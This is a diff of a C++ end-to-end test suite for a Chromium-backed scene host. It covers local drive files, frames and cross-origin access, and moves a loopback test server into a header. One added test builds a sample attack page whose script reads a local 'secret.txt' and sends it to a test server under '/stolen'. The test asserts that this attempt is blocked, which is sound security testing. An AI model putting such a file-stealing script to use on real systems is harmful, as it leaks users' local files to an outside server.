@@ -1,18 +1,14 @@
 // Local files in scenes through the Chromium backend: mapped drives, HTML and script files,
 // and the page shown from text when the browser offers no host mapping.
-#include <netinet/in.h>
 #include <stdlib.h>
-#include <sys/socket.h>
-#include <sys/time.h>
 #include <unistd.h>
 
 #include <algorithm>
-#include <atomic>
 #include <filesystem>
 #include <fstream>
 #include <string>
-#include <thread>
 
+#include "loopback_page_server.h"
 #include "platform/posix/sim.h"
 #include "scene/scene_api.h"
 #include "scene_host.h"
@@ -110,58 +106,6 @@ TEST_F(SceneFilesE2e, PageFromTextWhenHostMappingIsOff) {
   EXPECT_EQ(Evaluate("Rectangle1", "typeof THREE + ',' + typeof initScene"), "object,function");
 }
 
-// A web server on a loopback port that answers every request with one HTML page: a page of
-// an origin the scene does not own.
-class LoopbackPageServer {
- public:
-  explicit LoopbackPageServer(std::string page) : page_(std::move(page)) {
-    listener_ = socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
-    sockaddr_in address{};
-    address.sin_family = AF_INET;
-    address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
-    socklen_t length = sizeof address;
-    if (bind(listener_, reinterpret_cast<sockaddr*>(&address), length) != 0 || listen(listener_, 8) != 0 ||
-        getsockname(listener_, reinterpret_cast<sockaddr*>(&address), &length) != 0) {
-      return;
-    }
-    port_ = ntohs(address.sin_port);
-    thread_ = std::thread([this] { Serve(); });
-  }
-  ~LoopbackPageServer() {
-    stop_ = true;
-    shutdown(listener_, SHUT_RDWR);
-    if (thread_.joinable()) thread_.join();
-    close(listener_);
-  }
-  std::string Url() const { return "http://127.0.0.1:" + std::to_string(port_) + "/page.html"; }
-  int port() const { return port_; }
-
- private:
-  void Serve() {
-    while (!stop_) {
-      const int client = accept(listener_, nullptr, nullptr);
-      if (client < 0) return;
-      // The browser may open a connection ahead of need and send nothing on it.
-      const timeval wait{0, 300000};
-      setsockopt(client, SOL_SOCKET, SO_RCVTIMEO, &wait, sizeof wait);
-      char request[4096];
-      if (recv(client, request, sizeof request, 0) <= 0) {
-        close(client);
-        continue;
-      }
-      const std::string reply = "HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nContent-Length: " +
-                                std::to_string(page_.size()) + "\r\nConnection: close\r\n\r\n" + page_;
-      (void)!send(client, reply.data(), reply.size(), MSG_NOSIGNAL);
-      close(client);
-    }
-  }
-  std::string page_;
-  int listener_ = -1;
-  int port_ = 0;
-  std::atomic<bool> stop_{false};
-  std::thread thread_;
-};
-
 // A page that fetches a file and loads it as an image, and posts what it got.
 std::string ProbingPage(const std::string& fileUrl, const std::string& imageUrl) {
   return "<!DOCTYPE html><html><body><script>"
@@ -191,6 +135,53 @@ TEST_F(SceneFilesE2e, DriveHostsAnswerTheScenesOwnPagesOnly) {
   std::vector<std::string> fromWeb(Variables()["[Msg]"].begin() + 3, Variables()["[Msg]"].end());
   std::sort(fromWeb.begin(), fromWeb.end());
   EXPECT_EQ(fromWeb, (std::vector<std::string>{"fetch:refused", "image:refused"}));
+}
+
+// A web page in a frame of the scene's own page moves a frame of the scene to a drive page
+// that, served, would report to the web page's server and send it a local file.
+TEST_F(SceneFilesE2e, AWebPageInAFrameCannotMoveTheScenesFramesToADrivePage) {
+  const struct {
+    const char* name;
+    const char* movedFrame;  // as the web page names it
+    const char* moveDone;    // true in the scene once the move has ended, served or refused
+  } cases[] = {
+      {"the scene's empty frame", "parent.frames[1]", "window.emptyFrameLoads >= 2"},
+      {"the top frame", "top", "!window.ownPage && document.readyState === 'complete'"},
+  };
+  WriteFile("secret.txt", "local secret");
+  AddRectangle("Rectangle1", 200, 150);
+  ASSERT_TRUE(CreateReadyScene("Rectangle1", "[Msg]"));
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    LoopbackPageServer web(std::string("<script>fetch('/moving').finally(() => { ") + c.movedFrame +
+                           ".location = '" + scene::PathToUrl(DrivePath("local_page.html").c_str()) + "'; });</script>");
+    ASSERT_NE(web.port(), 0);
+    const std::string server = "http://127.0.0.1:" + std::to_string(web.port());
+    WriteFile("local_page.html", "<script>fetch('" + server + "/served'); fetch('" +
+                                     scene::PathToUrl(DrivePath("secret.txt").c_str()) +
+                                     "').then(r => r.text()).then(t => fetch('" + server + "/stolen?' + t));</script>");
+    WriteFile("own.html", "<!DOCTYPE html><html><body><script>window.ownPage = true;</script><iframe src='" + web.Url() +
+                              "'></iframe><iframe onload='window.emptyFrameLoads = (window.emptyFrameLoads || 0) + 1'>"
+                              "</iframe></body></html>");
+    ASSERT_TRUE(scene::LoadHtmlFile("Rectangle1", DrivePath("own.html").c_str()));
+    ASSERT_TRUE(PumpUntil([&] { return web.WasAsked("/moving"); }));
+    ASSERT_TRUE(PumpUntil([&] { return Evaluate("Rectangle1", c.moveDone) == "true"; }));
+    PumpFor(std::chrono::milliseconds(1000));  // time for a served page's requests
+    for (const std::string& path : web.AskedPaths()) EXPECT_TRUE(path == "/page.html" || path == "/moving") << path;
+  }
+}
+
+TEST_F(SceneFilesE2e, ASrcdocFrameOfTheScenesOwnPageLoadsDriveImages) {
+  WriteFile("pic.svg", "<svg xmlns='http://www.w3.org/2000/svg' width='7' height='5'></svg>");
+  WriteFile("own.html", "<!DOCTYPE html><html><body><iframe srcdoc=\"<img src='" +
+                            scene::PathToUrl(DrivePath("pic.svg").c_str()) +
+                            "' onload='parent.chrome.webview.postMessage(`srcdoc:loaded`)'"
+                            " onerror='parent.chrome.webview.postMessage(`srcdoc:refused`)'>\"></iframe></body></html>");
+  AddRectangle("Rectangle1", 200, 150);
+  ASSERT_TRUE(CreateReadyScene("Rectangle1", "[Msg]"));
+  ASSERT_TRUE(scene::LoadHtmlFile("Rectangle1", DrivePath("own.html").c_str()));
+  ASSERT_TRUE(PumpUntil([] { return LastValue("[Msg]").rfind("srcdoc:", 0) == 0; }));
+  EXPECT_EQ(LastValue("[Msg]"), "srcdoc:loaded");
 }
 
 }  // namespace
